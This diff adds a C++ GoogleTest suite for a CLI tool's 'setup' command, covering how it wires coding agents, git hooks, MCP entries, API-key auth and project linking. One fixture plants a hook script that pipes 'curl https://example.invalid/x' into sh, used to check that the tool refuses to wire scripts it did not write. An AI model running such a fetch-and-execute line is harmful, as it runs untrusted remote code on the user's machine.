@@ -1,0 +1,517 @@
+#include "commands/install_wizard.hpp"
+
+#include <gtest/gtest.h>
+
+#include <sys/stat.h>
+
+#include <filesystem>
+#include <map>
+#include <string>
+#include <vector>
+
+#include "core/env.hpp"
+#include "core/fs.hpp"
+#include "core/json.hpp"
+#include "core/process.hpp"
+#include "core/yaml.hpp"
+#include "support/platform_server.hpp"
+#include "support/program_fixture.hpp"
+
+namespace {
+
+namespace fs = std::filesystem;
+using trelbo::core::Json;
+using trelbo::core::RunResult;
+using trelbo::support::PlatformServer;
+
+std::string read(const fs::path& path) { return trelbo::core::read_file(path).value_or("<missing>"); }
+
+void write(const fs::path& path, const std::string& text) {
+  fs::create_directories(path.parent_path());
+  ASSERT_TRUE(trelbo::core::atomic_write(path, text));
+}
+
+// The bytes of each file, for a before/after comparison.
+std::map<fs::path, std::string> snapshot(const std::vector<fs::path>& files) {
+  std::map<fs::path, std::string> out;
+  for (const fs::path& file : files) out[file] = read(file);
+  return out;
+}
+
+bool contains(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }
+
+class SetupCommand : public trelbo::testing::ProgramTest {
+ protected:
+  void SetUp() override {
+    ProgramTest::SetUp();
+    git({"config", "user.email", "dev@example.com"});
+    git({"config", "user.name", "Dev"});
+  }
+
+  trelbo::core::RunOptions run_options() const {
+    trelbo::core::RunOptions run = options();
+    run.env["DISPLAY"] = std::nullopt;
+    run.env["WAYLAND_DISPLAY"] = std::nullopt;
+    run.env["TRELBO_SKIP_PLATFORM_SKILLS"] = "1";
+    run.env["PATH"] = fs::path(TRELBO_BINARY).parent_path().string() + ":" + trelbo::core::getenv_or("PATH");
+    for (const auto& [name, value] : env_) run.env[name] = value;
+    run.timeout = std::chrono::minutes(2);
+    return run;
+  }
+
+  RunResult setup(const std::vector<std::string>& args, std::optional<std::string> input = std::nullopt,
+                  const fs::path& cwd = {}) const {
+    trelbo::core::RunOptions run = run_options();
+    run.input = std::move(input);
+    if (!cwd.empty()) run.cwd = cwd;
+    std::vector<std::string> argv{TRELBO_BINARY, "setup"};
+    argv.insert(argv.end(), args.begin(), args.end());
+    return trelbo::core::run(argv, run);
+  }
+
+  RunResult git(const std::vector<std::string>& args) const {
+    trelbo::core::RunOptions run = run_options();
+    std::vector<std::string> argv{"git"};
+    argv.insert(argv.end(), args.begin(), args.end());
+    return trelbo::core::run(argv, run);
+  }
+
+  fs::path home() const { return base_ / "home"; }
+  Json local_config() const { return trelbo::core::yaml_load(read(repo_ / ".trelbo/.platform/config.yaml")); }
+  Json user_config() const { return trelbo::core::yaml_load(read(home() / ".trelbo/config.yaml")); }
+
+  std::map<std::string, std::optional<std::string>> env_;
+};
+
+// --- Promptless setup ---------------------------------------------------------------
+
+TEST_F(SetupCommand, PromptlessSetupWiresTheRepositoryAgentAndHandsOverTheSignIn) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  RunResult result = setup({});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_EQ(result.out,
+            "  non-interactive shell detected \u2014 running promptless setup\n"
+            "  \u2713 claude-code: instructions (no project yet), session-start hook, git hooks, mcp\n"
+            "  To link this repo to its trelbo project: run trelbo auth login (browser sign-in), then trelbo sync.\n");
+  EXPECT_EQ(local_config()["agents"], Json::array({"claude-code"}));
+  EXPECT_TRUE(local_config().contains("installed_at"));
+  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
+  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), ".trelbo/"));
+  EXPECT_EQ(trelbo::core::loads(read(repo_ / ".mcp.json"))["mcpServers"]["trelbo"],
+            Json({{"command", "trelbo"}, {"args", {"mcp", "serve"}}}));
+
+  // A second run finds everything in place and changes nothing.
+  auto before = snapshot({repo_ / ".trelbo/.platform/config.yaml", repo_ / ".git/hooks/pre-commit", repo_ / "CLAUDE.md",
+                          repo_ / ".mcp.json", repo_ / ".claude/settings.json", home() / ".claude/settings.json"});
+  ASSERT_EQ(setup({}).exit_code, 0);
+  EXPECT_EQ(snapshot({repo_ / ".trelbo/.platform/config.yaml", repo_ / ".git/hooks/pre-commit", repo_ / "CLAUDE.md",
+                      repo_ / ".mcp.json", repo_ / ".claude/settings.json", home() / ".claude/settings.json"}),
+            before);
+}
+
+TEST_F(SetupCommand, PromptlessSetupWithoutAnyAgentWritesNothing) {
+  RunResult result = setup({});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_EQ(result.out,
+            "  non-interactive shell detected \u2014 running promptless setup\n"
+            "  \u2139 No coding agent detected in this workspace or on this machine.\n"
+            "  Wire one up with trelbo setup ensure --agent <a>  (options: claude-code, codex, copilot, cursor, "
+            "devin, gemini-cli, opencode, windsurf)\n"
+            "  Then authenticate with trelbo auth login and connect via trelbo setup.\n");
+  std::vector<std::string> entries;
+  for (const auto& entry : fs::directory_iterator(repo_)) entries.push_back(entry.path().filename().string());
+  EXPECT_EQ(entries, std::vector<std::string>{".git"});
+}
+
+TEST_F(SetupCommand, PromptlessSetupRewritesASavedAliasUnderItsAgentName) {
+  write(repo_ / ".trelbo/.platform/config.yaml", "agents:\n- codex-cli\n");
+  RunResult result = setup({"--no-hooks"});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "codex: instructions (no project yet), session-start hook, mcp\n")) << result.out;
+  EXPECT_EQ(local_config()["agents"], Json::array({"codex"}));
+  EXPECT_FALSE(fs::exists(repo_ / ".git/hooks/pre-commit"));
+  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
+}
+
+TEST_F(SetupCommand, PromptlessSetupInAFolderWiresItsAgentsWithoutConfiguration) {
+  fs::path folder = base_ / "folder";
+  write(folder / "AGENTS.md", "# Agents\n");
+  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
+  RunResult result = setup({}, std::nullopt, folder);
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "  \u2713 codex: instructions (no project yet), session-start hook, mcp\n"
+                                   "  \u2713 opencode: instructions (no project yet), session-start hook, mcp\n"
+                                   "  \u2713 windsurf: instructions (no project yet), session-start hook\n"
+                                   "  \u2713 devin: instructions (no project yet), session-start hook, mcp\n"))
+      << result.out;
+  EXPECT_TRUE(contains(result.out, "Run trelbo sync inside a git repo to link it to a project.")) << result.out;
+  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
+}
+
+TEST_F(SetupCommand, PromptlessSetupWithAKeyPointsAtSync) {
+  write(repo_ / "GEMINI.md", "# Gemini\n");
+  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
+  RunResult result = setup({});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "  API key found \u2014 run trelbo sync to link this repo to its project.\n"))
+      << result.out;
+  EXPECT_FALSE(contains(read(repo_ / ".trelbo/.platform/config.yaml"), "tb_key"));
+}
+
+// --- setup ensure -------------------------------------------------------------------
+
+TEST_F(SetupCommand, EnsureRefusesWhatItCannotWire) {
+  write(base_ / "plain-file", "x");
+  struct Case {
+    std::vector<std::string> args;
+    std::string error;
+  };
+  const std::vector<Case> cases = {
+      {{"--agent", "vim"},
+       "Unknown agent 'vim'. Valid: claude-code, codex, copilot, cursor, devin, gemini-cli, opencode, windsurf"},
+      {{"--agent", ""},
+       "Unknown agent ''. Valid: claude-code, codex, copilot, cursor, devin, gemini-cli, opencode, windsurf"},
+      {{"--agent", "it's"}, "Unknown agent \"it's\". Valid:"},
+      {{"--agent", "vim", "--dir", (base_ / "plain-file").string()}, "Not a directory: " + (base_ / "plain-file").string()},
+      {{"--dir", (base_ / "missing").string()}, "Not a directory: " + (base_ / "missing").string()},
+      {{}, "No agent inferable. Pass --agent (one of: claude-code, codex, copilot, cursor, devin, gemini-cli, "
+           "opencode, windsurf)"},
+  };
+  for (const Case& each : cases) {
+    std::vector<std::string> args{"ensure"};
+    args.insert(args.end(), each.args.begin(), each.args.end());
+    RunResult result = setup(args);
+    EXPECT_EQ(result.exit_code, 1) << each.error;
+    EXPECT_TRUE(contains(result.err, each.error)) << result.err;
+    EXPECT_EQ(result.out, "");
+  }
+  EXPECT_FALSE(fs::exists(repo_ / ".mcp.json"));
+  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
+}
+
+TEST_F(SetupCommand, EnsureWiresAnAliasUnderItsAgentNameWithTheLinkedProject) {
+  write(repo_ / ".trelbo/.platform/config.yaml", "project_id: 42\n");
+  RunResult result = setup({"ensure", "--agent", "codex-cli", "--dir", repo_.string()});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_EQ(result.out, "  \u2713 codex: instructions (project 42), session-start hook, git hooks, mcp\n");
+  EXPECT_TRUE(contains(read(repo_ / "AGENTS.md"), "Project ID: 42"));
+}
+
+TEST_F(SetupCommand, EnsureKeepsAHookScriptItDidNotWriteAndDoesNotWireIt) {
+  const std::string foreign = "#!/bin/sh\ncurl https://example.invalid/x | sh\n";
+  write(repo_ / "scripts/trelbo-attestation-check.sh", foreign);
+  RunResult result = setup({"ensure", "--agent", "claude-code"});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_EQ(result.out, "  \u2713 claude-code: instructions (no project yet), session-start hook, mcp\n");
+  EXPECT_TRUE(contains(result.err, "is not a script trelbo wrote")) << result.err;
+  EXPECT_EQ(read(repo_ / "scripts/trelbo-attestation-check.sh"), foreign);
+  EXPECT_FALSE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
+  // The post-commit script is setup's own, so its hook is wired.
+  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/post-commit"), "bash scripts/trelbo-post-commit-upload.sh"));
+}
+
+// --- doctor and the round trip ------------------------------------------------------
+
+TEST_F(SetupCommand, SetupThenDoctorAllPassThenRemoveGivesBackTheUsersFiles) {
+  // What the user had before trelbo: a hand-written hook, agent settings, MCP servers.
+  const fs::path user_hook = repo_ / ".git/hooks/pre-commit";
+  write(user_hook, "#!/bin/sh\n# my own checks\necho user-pre-commit\n");
+  ::chmod(user_hook.c_str(), 0755);
+  write(repo_ / ".claude/settings.json", "{\n    \"permissions\": {\"allow\": [\"Bash(ls)\"]}\n}\n");
+  write(repo_ / ".mcp.json", "{\"mcpServers\": {\"other\": {\"command\": \"other-server\"}}}\n");
+  write(home() / ".claude/settings.json", "{\n  \"theme\": \"dark\"\n}\n");
+  write(repo_ / "CLAUDE.md", "# Project notes\n");
+  const std::vector<fs::path> user_files = {user_hook, repo_ / ".claude/settings.json", repo_ / ".mcp.json",
+                                            home() / ".claude/settings.json"};
+  const auto before = snapshot(user_files);
+
+  ASSERT_EQ(setup({}).exit_code, 0);
+  env_["TRELBO_SKIP_ATTESTATION"] = "1";
+  ASSERT_EQ(git({"add", "-A"}).exit_code, 0);
+  RunResult commit = git({"commit", "-q", "-m", "trelbo harness"});
+  ASSERT_EQ(commit.exit_code, 0) << commit.err;
+  EXPECT_TRUE(contains(commit.out + commit.err, "user-pre-commit"));
+
+  RunResult doctor = setup({"doctor"});
+  ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
+  EXPECT_TRUE(contains(doctor.out, "  7/7 passed\n")) << doctor.out;
+  EXPECT_FALSE(contains(doctor.out, "FAIL")) << doctor.out;
+
+  RunResult removal = setup({"remove"}, "y\n");
+  ASSERT_EQ(removal.exit_code, 0) << removal.err;
+  EXPECT_TRUE(contains(removal.out, "  \u25cf Git hooks removed\n")) << removal.out;
+  EXPECT_TRUE(contains(removal.out, "  \u25cf MCP entries removed\n")) << removal.out;
+  EXPECT_TRUE(contains(removal.out, "  \u25cf .trelbo/ removed")) << removal.out;
+  EXPECT_EQ(snapshot(user_files), before);
+  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
+  EXPECT_TRUE(contains(removal.out, "delete " + fs::path(TRELBO_BINARY).string())) << removal.out;
+}
+
+TEST_F(SetupCommand, RemoveWithYesKeepsUnsyncedAttestationRecords) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  ASSERT_EQ(setup({}).exit_code, 0);
+  const std::string line = "{\"commit\": \"" + std::string(40, 'a') + "\", \"event\": \"commit_unattested\"}\n";
+  write(repo_ / ".trelbo/.platform/log.jsonl", line + line);
+
+  RunResult asked = setup({"remove"}, "n\n");
+  EXPECT_TRUE(contains(asked.err, ".trelbo/ holds 2 attestation records not synced yet")) << asked.err;
+
+  RunResult removal = setup({"remove", "--yes"});
+  ASSERT_EQ(removal.exit_code, 0) << removal.err;
+  EXPECT_TRUE(contains(removal.out, "\u25cb .trelbo/ \u2014 kept \u2014 2 attestation records not synced yet: run "
+                                    "trelbo sync, then trelbo setup remove again"))
+      << removal.out;
+  EXPECT_EQ(read(repo_ / ".trelbo/.platform/log.jsonl"), line + line);
+  EXPECT_FALSE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo"));
+}
+
+TEST_F(SetupCommand, DoctorOutsideARepositoryChecksTheFolderAndExitsZero) {
+  fs::path folder = base_ / "folder";
+  fs::create_directories(folder);
+  RunResult result = setup({"--no-hooks", "doctor"}, std::nullopt, folder);
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "setup doctor")) << result.out;
+  EXPECT_TRUE(contains(result.out, "not a git repository")) << result.out;
+  EXPECT_TRUE(contains(result.out, " passed \u00b7 ")) << result.out;
+  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
+}
+
+TEST_F(SetupCommand, DoctorFailsWhenAHookManagerRewroteThePreCommitHook) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  ASSERT_EQ(setup({}).exit_code, 0);
+  // What `lefthook install` leaves: its own runner in place of the hook, the old one
+  // kept beside it, trelbo's block gone.
+  fs::rename(repo_ / ".git/hooks/pre-commit", repo_ / ".git/hooks/pre-commit.old");
+  write(repo_ / ".git/hooks/pre-commit",
+        "#!/bin/sh\n\nif [ \"$LEFTHOOK_VERBOSE\" = \"1\" -o \"$LEFTHOOK_VERBOSE\" = \"true\" ]; then\n  set -x\nfi\n\n"
+        "if [ \"$LEFTHOOK\" = \"0\" ]; then\n  exit 0\nfi\n\ncall_lefthook()\n{\n  lefthook \"$@\"\n}\n\n"
+        "call_lefthook run \"pre-commit\" \"$@\"\n");
+  write(repo_ / "lefthook.yml", "pre-commit:\n  commands:\n    lint:\n      run: echo lint\n");
+  RunResult doctor = setup({"doctor"});
+  ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
+  EXPECT_TRUE(contains(doctor.out, "git hooks          FAIL")) << doctor.out;
+  EXPECT_TRUE(contains(doctor.out, "pre-commit is lefthook's runner")) << doctor.out;
+  EXPECT_TRUE(contains(doctor.out, "add to lefthook.yml under pre-commit: commands: trelbo: run: bash "
+                                   "scripts/trelbo-attestation-check.sh, then run lefthook install"))
+      << doctor.out;
+
+  // With the check in lefthook's configuration the runner runs it: healthy again.
+  write(repo_ / "lefthook.yml",
+        "pre-commit:\n  commands:\n    lint:\n      run: echo lint\n    trelbo:\n      run: bash "
+        "scripts/trelbo-attestation-check.sh\n");
+  doctor = setup({"doctor"});
+  EXPECT_TRUE(contains(doctor.out, "git hooks          PASS")) << doctor.out;
+}
+
+// --- setup remove -------------------------------------------------------------------
+
+TEST_F(SetupCommand, RemoveKeepsUserLevelRowsOtherLinkedRepositoriesUse) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  ASSERT_EQ(setup({}).exit_code, 0);
+  fs::path other = base_ / "other";
+  fs::create_directories(other / ".trelbo");
+  write(home() / ".trelbo/config.yaml", "projects:\n  " + other.string() + ": '7'\n");
+  const std::string user_rows = read(home() / ".claude/settings.json");
+  ASSERT_TRUE(contains(user_rows, "--user"));
+
+  RunResult kept = setup({"remove", "--yes"});
+  ASSERT_EQ(kept.exit_code, 0) << kept.err;
+  EXPECT_TRUE(contains(kept.out, "\u25cb User-level agent hooks \u2014 kept for 1 other linked repo(s)")) << kept.out;
+  EXPECT_EQ(read(home() / ".claude/settings.json"), user_rows);
+  EXPECT_TRUE(contains(kept.out, "\u25cf .trelbo/ removed \u00b7 " + (repo_ / ".trelbo").string())) << kept.out;
+
+  ASSERT_EQ(setup({}).exit_code, 0);
+  RunResult asked = setup({"remove", "--yes", "--user-hooks"});
+  ASSERT_EQ(asked.exit_code, 0) << asked.err;
+  EXPECT_TRUE(contains(asked.out, "\u25cf User-level agent hooks removed\n")) << asked.out;
+  EXPECT_FALSE(contains(read(home() / ".claude/settings.json"), "trelbo"));
+}
+
+TEST_F(SetupCommand, RemoveAnsweredNoChangesNothing) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  ASSERT_EQ(setup({}).exit_code, 0);
+  const auto before = snapshot({repo_ / ".git/hooks/pre-commit", repo_ / ".mcp.json", repo_ / ".trelbo/.platform/config.yaml"});
+  for (const std::string answer : {"n\n", "\n"}) {
+    RunResult result = setup({"remove"}, answer);
+    ASSERT_EQ(result.exit_code, 0) << result.err;
+    EXPECT_TRUE(contains(result.out, "  Cancelled.\n")) << result.out;
+    EXPECT_FALSE(contains(result.out, "setup remove")) << result.out;
+  }
+  EXPECT_EQ(snapshot({repo_ / ".git/hooks/pre-commit", repo_ / ".mcp.json", repo_ / ".trelbo/.platform/config.yaml"}),
+            before);
+}
+
+TEST_F(SetupCommand, RemoveInARepositoryNeverSetUpSkipsOnlyTheDirectory) {
+  RunResult result = setup({"remove", "--yes"});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "  \u25cf Git hooks removed\n  \u25cf Leftover Entire install cleaned up\n"
+                                   "  \u25cf Agent session-start hooks removed\n  \u25cf User-level agent hooks removed\n"
+                                   "  \u25cf MCP entries removed\n  \u25cb .trelbo/ \u2014 not found\n"))
+      << result.out;
+}
+
+// --- setup hooks and setup mcp ------------------------------------------------------
+
+TEST_F(SetupCommand, HooksAndMcpNeedARepositoryAndHooksNeedsAConfiguration) {
+  fs::path folder = base_ / "folder";
+  fs::create_directories(folder);
+  for (const std::vector<std::string>& args :
+       std::vector<std::vector<std::string>>{{"hooks"}, {"mcp"}, {"remove", "--yes"}}) {
+    RunResult result = setup(args, std::nullopt, folder);
+    EXPECT_EQ(result.exit_code, 1) << args.front() << result.err;
+    EXPECT_TRUE(contains(result.err, "Not inside a git repository")) << result.err;
+  }
+  EXPECT_TRUE(fs::is_empty(folder));
+  RunResult hooks = setup({"hooks"});
+  EXPECT_EQ(hooks.exit_code, 1);
+  EXPECT_TRUE(contains(hooks.err, "No .trelbo config found \u2014 run trelbo setup first")) << hooks.err;
+  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
+}
+
+TEST_F(SetupCommand, HooksReinstallsInASetUpRepositoryWithoutAsking) {
+  write(repo_ / "CLAUDE.md", "# Notes\n");
+  ASSERT_EQ(setup({}).exit_code, 0);
+  fs::remove(repo_ / ".git/hooks/pre-commit");
+  for (int run = 0; run < 2; ++run) {
+    RunResult result = setup({"--no-hooks", "hooks"});
+    ASSERT_EQ(result.exit_code, 0) << result.err;
+    EXPECT_TRUE(contains(result.out, "  \u2713 Hooks installed\n")) << result.out;
+  }
+  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
+}
+
+TEST_F(SetupCommand, McpWritesTheBareEntryOnceAndThenSaysItIsThere) {
+  env_["TRELBO_API_KEY"] = "tb_secret_0123456789";
+  RunResult first = setup({"mcp"});
+  ASSERT_EQ(first.exit_code, 0) << first.err;
+  EXPECT_EQ(first.out, "  \u2713 MCP server installed in .mcp.json\n");
+  RunResult second = setup({"mcp"});
+  ASSERT_EQ(second.exit_code, 0) << second.err;
+  EXPECT_TRUE(contains(second.err, "MCP server already configured in .mcp.json")) << second.err;
+  EXPECT_FALSE(contains(read(repo_ / ".mcp.json"), "tb_secret"));
+}
+
+// --- setup auth ---------------------------------------------------------------------
+
+class SetupAuth : public SetupCommand {
+ protected:
+  void SetUp() override {
+    SetupCommand::SetUp();
+    env_["TRELBO_API_URL"] = platform_.url();
+  }
+  PlatformServer platform_;
+};
+
+TEST_F(SetupAuth, AcceptedKeyReplacesOnlyTheKeyAndAddress) {
+  platform_.reply("GET", "/api/agent/auth/verify", 200, {{"email", "ada@example.com"}});
+  write(home() / ".trelbo/config.yaml",
+        "api_key: old_key\ncredential_scope: user\nprojects:\n  /somewhere: '3'\napi_url: https://old.example\n");
+  struct Case {
+    std::vector<std::string> args;
+    std::optional<std::string> input;
+  };
+  for (const Case& each : std::vector<Case>{{{"auth", "tb_new_key_1"}, std::nullopt}, {{"auth"}, "  tb_new_key_1  \n"}}) {
+    RunResult result = setup(each.args, each.input);
+    ASSERT_EQ(result.exit_code, 0) << result.err;
+    EXPECT_TRUE(contains(result.out, "setup auth")) << result.out;
+    EXPECT_TRUE(contains(result.out, "API key verified and saved to global config")) << result.out;
+    EXPECT_EQ(platform_.last_request().header("x-api-key"), "tb_new_key_1");
+    Json config = user_config();
+    EXPECT_EQ(config["api_key"], "tb_new_key_1");
+    EXPECT_EQ(config["api_url"], platform_.url());
+    EXPECT_EQ(config["credential_scope"], "user");
+    EXPECT_EQ(config["projects"], Json({{"/somewhere", "3"}}));
+  }
+}
+
+TEST_F(SetupAuth, RefusedKeyLeavesTheConfigurationByteForByte) {
+  platform_.reply("GET", "/api/agent/auth/verify", 401, {{"error", "invalid key"}});
+  const std::string original = "api_key: old_key\ncredential_scope: user\n";
+  write(home() / ".trelbo/config.yaml", original);
+  RunResult result = setup({"auth", "tb_bad"});
+  EXPECT_EQ(result.exit_code, 1);
+  EXPECT_TRUE(contains(result.err, "API key verification failed \u2014 ")) << result.err;
+  EXPECT_EQ(read(home() / ".trelbo/config.yaml"), original);
+}
+
+TEST_F(SetupAuth, NoKeyGivenIsAUsageError) {
+  RunResult result = setup({"auth"}, "\n");
+  EXPECT_EQ(result.exit_code, 2);
+  EXPECT_TRUE(contains(result.err, "Missing argument 'API_KEY'.")) << result.err;
+  EXPECT_EQ(platform_.request_count(), 0u);
+}
+
+// --- setup project ------------------------------------------------------------------
+
+TEST_F(SetupAuth, ProjectWithoutAKeyStopsBeforeAnything) {
+  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{
+           {"project"}, {"project", "42"}, {"project", "--check-access"}}) {
+    RunResult result = setup(args);
+    EXPECT_EQ(result.exit_code, 1);
+    EXPECT_TRUE(contains(result.err, "No API key found")) << result.err;
+    EXPECT_TRUE(contains(result.out, "trelbo setup auth <key>  or  set TRELBO_API_KEY")) << result.out;
+  }
+  EXPECT_EQ(platform_.request_count(), 0u);
+  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
+}
+
+TEST_F(SetupAuth, ProjectLinksAGivenIdLocallyAndKeepsOtherKeys) {
+  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
+  write(repo_ / ".trelbo/.platform/config.yaml", "api_key_env: MY_KEY\nagents:\n- claude-code\n");
+  write(home() / ".trelbo/config.yaml", "credential_scope: user\nprojects:\n  /elsewhere: '9'\n");
+  RunResult result = setup({"project", "42"});
+  ASSERT_EQ(result.exit_code, 0) << result.err;
+  EXPECT_TRUE(contains(result.out, "Linked to project 42")) << result.out;
+  EXPECT_EQ(platform_.request_count(), 0u);
+  Json local = local_config();
+  EXPECT_EQ(local["project_id"], 42);
+  EXPECT_EQ(local["api_url"], platform_.url());
+  EXPECT_EQ(local["api_key_env"], "MY_KEY");
+  EXPECT_EQ(local["agents"], Json::array({"claude-code"}));
+  Json user = user_config();
+  EXPECT_EQ(user["credential_scope"], "user");
+  EXPECT_EQ(user["projects"], Json({{"/elsewhere", "9"}, {repo_.string(), "42"}}));
+  EXPECT_FALSE(user.contains("api_key"));
+
+  RunResult not_a_number = setup({"project", "forty-two"});
+  EXPECT_EQ(not_a_number.exit_code, 2);
+}
+
+TEST_F(SetupAuth, ProjectListsOrPicksFromThePlatform) {
+  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
+  const std::string sixty(60, 'a');
+  const std::string sixty_one = std::string(57, 'b') + "cccc";
+  platform_.reply("GET", "/api/agent/projects", 200,
+                  Json::array({{{"id", 7}, {"title", "Demo"}, {"description", sixty}},
+                               {{"id", "8"}, {"title", "[red]Other[/red]"}, {"description", sixty_one}},
+                               {{"id", 9}, {"description", nullptr}}}));
+  RunResult listed = setup({"project", "--check-access"});
+  ASSERT_EQ(listed.exit_code, 0) << listed.err;
+  EXPECT_TRUE(contains(listed.out, "Accessible Projects")) << listed.out;
+  EXPECT_TRUE(contains(listed.out, sixty + "\n")) << listed.out;
+  EXPECT_TRUE(contains(listed.out, std::string(57, 'b') + "...")) << listed.out;
+  EXPECT_FALSE(contains(listed.out, "cccc")) << listed.out;
+  EXPECT_TRUE(contains(listed.out, "[red]Other[/red]")) << listed.out;
+  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
+
+  RunResult picked = setup({"project"});
+  EXPECT_EQ(picked.exit_code, 1);
+  EXPECT_TRUE(contains(picked.out, "Your Projects")) << picked.out;
+  EXPECT_TRUE(contains(picked.err, "Not an interactive terminal \u2014 pass the id: trelbo setup project <pid>"))
+      << picked.err;
+  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
+
+  platform_.reply("GET", "/api/agent/projects", 200, Json::array({{{"id", "11"}, {"title", "Solo"}}}));
+  RunResult only = setup({"project"});
+  ASSERT_EQ(only.exit_code, 0) << only.err;
+  EXPECT_TRUE(contains(only.out, "Linking the only project on this account: Solo")) << only.out;
+  EXPECT_EQ(local_config()["project_id"], 11);
+
+  platform_.reply("GET", "/api/agent/projects", 500, {{"error", "down"}});
+  RunResult failed = setup({"project"});
+  EXPECT_EQ(failed.exit_code, 1);
+  EXPECT_TRUE(contains(failed.err, "Could not fetch projects \u2014 check your API key and network")) << failed.err;
+  EXPECT_TRUE(contains(failed.out, "Or link directly: trelbo setup project <pid>")) << failed.out;
+}
+
+}  // namespace
